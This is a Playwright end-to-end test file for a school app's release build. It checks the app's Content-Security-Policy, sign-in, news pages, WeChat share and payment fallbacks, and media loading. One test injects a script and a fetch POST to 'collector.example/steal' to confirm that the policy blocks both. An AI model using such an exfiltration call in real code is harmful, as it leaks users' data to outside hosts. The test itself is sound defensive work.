import type { Page } from '@playwright/test';
import { demoRequests, DEMO_STUDENT, expect, idle, overlayText, test, watchRequests } from './fixtures';

// A release build with default settings, as a school would ship it (built by scripts/e2e.mjs).
const releaseURL = process.env.E2E_RELEASE_BASE_URL;
test.skip(!releaseURL, 'needs the release build that `npm run test:e2e` makes');
test.use({ baseURL: releaseURL });

/**
 * Everything the page's Content-Security-Policy refused, from the first script on, except the one
 * refusal that is the policy at work: Chromium reports an inline handler as refused as soon as the
 * sanitiser's parser meets it in server HTML, although the sanitised markup keeps none. Such a
 * report is let through only when it comes from the app's own script and its sample is one of
 * `serverHandlers`, the handlers the server's HTML carries.
 */
async function watchPolicy(page: Page, serverHandlers: readonly string[]): Promise<() => Promise<string[]>> {
  const consoleRefusals: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) consoleRefusals.push(m.text());
  });
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string; source: string; sample: string }[] = [];
    (window as unknown as { __cspViolations: typeof seen }).__cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (e) => {
      seen.push({ directive: e.violatedDirective, blocked: e.blockedURI, source: e.sourceFile, sample: e.sample });
    });
  });
  return async () => {
    const origin = new URL(page.url()).origin;
    const events = await page.evaluate(
      () => (window as unknown as { __cspViolations?: { directive: string; blocked: string; source: string; sample: string }[] }).__cspViolations ?? [],
    );
    const parsed = events.filter(
      (e) =>
        e.directive === 'script-src-attr' &&
        e.blocked === 'inline' &&
        e.source.startsWith(`${origin}/assets/`) &&
        serverHandlers.includes(e.sample),
    );
    const others = events.filter((e) => !parsed.includes(e)).map((e) => `${e.directive} ${e.blocked} ${e.sample}`);
    // Each let-through report also prints once to the console.
    let handlerLines = parsed.length;
    const printed = consoleRefusals.filter((text) => !(/inline event handler/i.test(text) && handlerLines-- > 0));
    return [...printed, ...others];
  };
}

/** No test hooks in a release: the way in is the screens themselves. */
async function signIn(page: Page): Promise<void> {
  await page.goto('/');
  const dialog = page.getByRole('dialog');
  await expect(dialog).toContainText('用户协议和隐私条款');
  await dialog.getByRole('button', { name: '同意并继续' }).tap();
  await page.getByPlaceholder('请输入账号').fill(DEMO_STUDENT.account);
  await page.getByPlaceholder('请输入密码').fill(DEMO_STUDENT.password);
  await page.getByRole('button', { name: '登录' }).tap();
  await expect(page.getByRole('tab', { name: '我的' })).toBeVisible();
}

async function noMask(page: Page): Promise<void> {
  await idle(page);
}

test.describe('a release build', () => {
  test('carries its Content-Security-Policy in the page', async ({ page }) => {
    await page.goto('/');
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain("connect-src 'self'");
    expect(policy).toContain("object-src 'none'");
    // A script slipped into the page does not run, and it cannot send anything out.
    const ran = await page.evaluate(async () => {
      const s = document.createElement('script');
      s.textContent = 'window.__injected = true';
      document.head.appendChild(s);
      let sent = true;
      try {
        await fetch('https://collector.example/steal', { method: 'POST', body: 'x' });
      } catch {
        sent = false;
      }
      return { injected: (window as unknown as { __injected?: boolean }).__injected === true, sent };
    });
    expect(ran).toEqual({ injected: false, sent: false });
  });

  test('walks the main roads with no policy violation and no page error', async ({ page }) => {
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    // A release prints nothing of its own: no request log, ids, route arguments or payloads.
    const printed: string[] = [];
    page.on('console', (m) => {
      if (['log', 'debug', 'info'].includes(m.type())) printed.push(m.text());
    });
    // The news item below carries an <img onerror> pasted from the web editor.
    const violations = await watchPolicy(page, ['window.__newsScriptRan = true']);
    const requests = watchRequests(page);
    await signIn(page);

    // Home: the news list, then one item's detail with its server HTML.
    const card = page.getByTestId('news-card').filter({ hasText: '冬季宿舍安全教育主题班会举行' });
    await expect(card).toBeVisible();
    await noMask(page);
    await card.getByTestId('news-title').tap();
    await expect(page.getByText('学生会将于本月下旬组织宿舍用电安全抽查')).toBeVisible();
    await page.locator('[data-route="NewsDetailPage"]').getByRole('button', { name: '返回' }).tap();
    await expect(card).toBeVisible();
    await page.getByRole('tab', { name: '消息' }).tap();
    await page.getByRole('tab', { name: '教学' }).tap();
    await page.getByRole('tab', { name: '我的' }).tap();
    await expect(page.getByTestId('balance')).toHaveText('¥128.5');
    await noMask(page);
    await page.getByRole('button', { name: '个人信息', exact: true }).tap();
    await expect(page.getByText('计算机应用技术')).toBeVisible();
    await page.getByRole('button', { name: '二维码' }).tap();
    await expect(page.getByTestId('qr-dialog').getByRole('img', { name: '二维码' })).toBeVisible();
    await page.goBack();
    await page.goBack();
    await expect(page.getByTestId('balance')).toBeVisible();
    await page.getByRole('tab', { name: '首页' }).tap();
    await expect(card).toBeVisible();
    await requests.settled();
    expect(await violations()).toEqual([]);
    expect(await page.evaluate(() => (window as unknown as { __newsScriptRan?: boolean }).__newsScriptRan)).toBeUndefined();
    expect(errors).toEqual([]);
    expect(printed).toEqual([]);
  });

  test('answers WeChat "not installed": a share and a purchase say so, and no order is made', async ({ page, request }) => {
    // The demo student is a member; as one who is not, the card offers "开通".
    await page.route('**/client/Student/GetStudentById*', async (route) => {
      const answer = await route.fetch();
      const body = await answer.json();
      if (body?.result) Object.assign(body.result, { isVip: false, isTryoutVip: false });
      await route.fulfill({ response: answer, json: body });
    });
    await signIn(page);
    await noMask(page);
    await page.getByTestId('news-share').first().tap();
    await page.getByText('微信', { exact: true }).tap();
    await expect(page.getByRole('status').filter({ hasText: '未安装微信' })).toBeVisible();
    await expect(page.getByText('分享成功!')).toHaveCount(0);

    await page.getByRole('tab', { name: '我的' }).tap();
    await expect(page.getByTestId('balance')).toHaveText('¥128.5');
    await noMask(page);
    await page.getByRole('button', { name: '开通', exact: true }).tap();
    await page.getByRole('dialog').getByRole('button', { name: '确定' }).tap();
    const buy = page.getByRole('button', { name: '确认购买' });
    await expect(buy).toBeVisible();
    await noMask(page);
    const requests = watchRequests(page);
    await buy.tap();
    await expect(overlayText(page)).toContainText('请先安装微信后再支付');
    await requests.settled();
    // Nothing to pay it in: no order.
    expect((await demoRequests(request)).filter((r) => /WeiXinAppPay/i.test(r.path))).toEqual([]);
    await expect(page.getByText('开通成功!')).toHaveCount(0);
    await expect(buy).toBeVisible();
  });

  test('leaving the app ends on the closed page, from which it starts again', async ({ page }) => {
    await page.goto('/');
    const dialog = page.getByRole('dialog');
    await dialog.getByRole('button', { name: '不同意' }).tap();
    await page.getByRole('button', { name: '不同意并退出应用' }).tap();
    await expect(page.getByText('应用已退出')).toBeVisible();
    await expect(page.getByRole('heading', { name: 'Pellora' })).toBeVisible();
    await page.getByRole('link', { name: '重新打开' }).tap();
    await expect(page.getByRole('dialog')).toContainText('用户协议和隐私条款');
  });
});

// The same release, built with services at absolute http addresses on another origin, as on a
// school's intranet (built by scripts/e2e.mjs).
test.describe('a release whose services are reached over http', () => {
  const httpURL = process.env.E2E_RELEASE_HTTP_BASE_URL;
  test.skip(!httpURL, 'needs the release with http services that `npm run test:e2e` makes');
  test.use({ baseURL: httpURL });

  test('shows the news pictures and plays a video from those services', async ({ page }) => {
    const refused: string[] = [];
    await page.exposeFunction('__refused', (what: string) => refused.push(what));
    await page.addInitScript(() => {
      document.addEventListener('securitypolicyviolation', (e) => {
        if (e.violatedDirective.startsWith('img-src') || e.violatedDirective.startsWith('media-src')) {
          void (window as unknown as { __refused: (w: string) => void }).__refused(`${e.violatedDirective} ${e.blockedURI}`);
        }
      });
    });
    await signIn(page);
    const card = page.getByTestId('news-card').filter({ has: page.locator('img.news-picture') }).first();
    // A refused picture gives way to the placeholder, itself a picture of the app's own.
    const picture = card.locator('img.news-picture').first();
    await expect
      .poll(() => picture.evaluate((img: HTMLImageElement) => (img.complete && img.naturalWidth > 0 ? img.currentSrc : 'not yet')), {
        message: 'the picture from the services loads',
      })
      .toMatch(/^http:\/\/localhost:\d+\//);

    await page.getByRole('tab', { name: '我的' }).tap();
    await noMask(page);
    await page.getByRole('button', { name: '我的收藏', exact: true }).tap();
    const list = page.locator('[data-route="MyCollectionListPage"]');
    await expect(list.locator('.video-item').first()).toBeVisible();
    await noMask(page);
    await list.locator('.video-item').first().tap();
    const video = page.getByTestId('inline-player').last().locator('video');
    await expect.poll(() => video.evaluate((v: HTMLVideoElement) => v.currentSrc)).toMatch(/^http:\/\/localhost:\d+\//);
    await expect.poll(() => video.evaluate((v: HTMLVideoElement) => v.currentTime), { message: 'the video plays' }).toBeGreaterThan(0.5);
    await expect(page.getByText('视频格式不支持或地址无效')).toHaveCount(0);
    expect(refused).toEqual([]);
  });
});
